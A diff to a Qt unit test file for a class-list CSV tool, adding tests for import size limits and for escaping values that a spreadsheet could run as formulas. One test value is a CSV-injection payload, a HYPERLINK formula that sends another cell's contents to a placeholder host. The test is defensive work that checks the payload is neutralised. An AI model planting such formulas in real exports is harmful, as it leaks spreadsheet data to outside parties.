@@ -36,8 +36,11 @@ private Q_SLOTS:
     void columnsAreGuessedFromCommonHeaders_data();
     void columnsAreGuessedFromCommonHeaders();
     void rowsBecomeStudents();
+    void importsAreRefusedBeyondTheirLimits_data();
+    void importsAreRefusedBeyondTheirLimits();
     void aListImportedAgainKeepsItsWrittenReferences();
     void listsAreKeptInTheirFiles();
+    void formulasAreWrittenAsText();
     void aDamagedListsFileIsToldAndKeptAside_data();
     void aDamagedListsFileIsToldAndKeptAside();
 };
@@ -172,6 +175,51 @@ void TestClassLists::rowsBecomeStudents()
     QVERIFY(import.students[0].referenceFile.isEmpty());
 }
 
+void TestClassLists::importsAreRefusedBeyondTheirLimits_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<int>("firstRow"); // 1 below a header
+    QTest::addColumn<QString>("refused");
+    const auto students = [](int count) {
+        QByteArray bytes;
+        for (int i = 0; i < count; ++i)
+            bytes += "Ann,Cole" + QByteArray::number(i) + "\r\n";
+        return bytes;
+    };
+    const QByteArray header("Forename,Surname\r\n");
+    const QString tooMany = QStringLiteral(
+        "there are more than 10,000 rows of students; a class list holds 10,000 at most");
+    QTest::newRow("10,000 students") << header + students(10000) << 1 << QString();
+    QTest::newRow("10,001 students") << header + students(10001) << 1 << tooMany;
+    QTest::newRow("10,000 rows without a header") << students(10000) << 0 << QString();
+    QTest::newRow("10,001 rows without a header") << students(10001) << 0 << tooMany;
+    QTest::newRow("a million students") << header + students(1000000) << 1 << tooMany;
+
+    const QString tooLong = QStringLiteral("line %1 holds a value of more than 1,000 characters");
+    QTest::newRow("1,000 characters") << header + "Ann," + QByteArray(1000, 'x') << 1 << QString();
+    QTest::newRow("1,000 characters of two bytes")
+        << header + "Ann," + QString(1000, u'ł').toUtf8() << 1 << QString();
+    QTest::newRow("1,001 characters")
+        << header + "Ann,Cole\r\nBob," + QByteArray(1001, 'x') << 1 << tooLong.arg(3);
+    QTest::newRow("ten million characters over lines, quoted")
+        << header + "\"" + QByteArray(5000000, 'x') + "\r\n" + QByteArray(5000000, 'x') +
+               "\",Cole\r\n"
+        << 1 << tooLong.arg(2);
+    QTest::newRow("ten million characters, never ended")
+        << header + "Ann," + QByteArray(10000000, 'x') << 1 << tooLong.arg(2);
+}
+
+void TestClassLists::importsAreRefusedBeyondTheirLimits()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(int, firstRow);
+    QFETCH(QString, refused);
+    const csvtable::Table table = readExport(bytes);
+    QCOMPARE(table.ok() ? tooManyStudents(table, firstRow) : table.error, refused);
+    // What is too much is read no further than it takes to tell.
+    QVERIFY(table.rows.size() <= MostStudents + 2);
+}
+
 void TestClassLists::aListImportedAgainKeepsItsWrittenReferences()
 {
     Lists lists;
@@ -251,6 +299,40 @@ void TestClassLists::listsAreKeptInTheirFiles()
     QStringList none;
     QVERIFY(read(dir.path() + QStringLiteral("/empty/"), &none).lists.isEmpty());
     QCOMPARE(none, QStringList());
+}
+
+// A spreadsheet that opens the class lists runs none of the values as a formula; each reads
+// back as it was imported.
+void TestClassLists::formulasAreWrittenAsText()
+{
+    QTemporaryDir dir;
+    const QString folder = dir.path() + u'/';
+    Lists lists;
+    Student s = student("=HYPERLINK(\"http://x.example/?\"&B2,\"click\")", "+Cole", "F");
+    s.details[Clubs] = QStringLiteral("'-chess");
+    lists.lists = {{"@10B", {s}}};
+    lists.chosen = QStringLiteral("@10B");
+    lists.columns[Sports] = QStringLiteral("\tSports");
+    QCOMPARE(write(folder, lists, QString()), QString());
+    const QByteArray bytes = fileBytes(folder + QStringLiteral("classlists.csv"));
+    QVERIFY2(
+        bytes.endsWith("\r\n'@10B,\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\","
+                       "'+Cole,F,,,,,,''-chess,,,,\r\n"),
+        bytes.constData());
+    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
+                .contains("\r\nchosen list,'@10B\r\n"));
+    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
+                .contains("\r\ncolumn for sports,'\tSports\r\n"));
+
+    QStringList messages;
+    const Lists back = read(folder, &messages);
+    QCOMPARE(messages, QStringList());
+    QCOMPARE(back.chosen, lists.chosen);
+    QCOMPARE(back.columns, lists.columns);
+    QCOMPARE(back.lists.size(), 1);
+    QCOMPARE(back.lists[0].name, lists.lists[0].name);
+    QCOMPARE(back.lists[0].students.size(), 1);
+    QCOMPARE(back.lists[0].students[0].details, s.details);
 }
 
 void TestClassLists::aDamagedListsFileIsToldAndKeptAside_data()
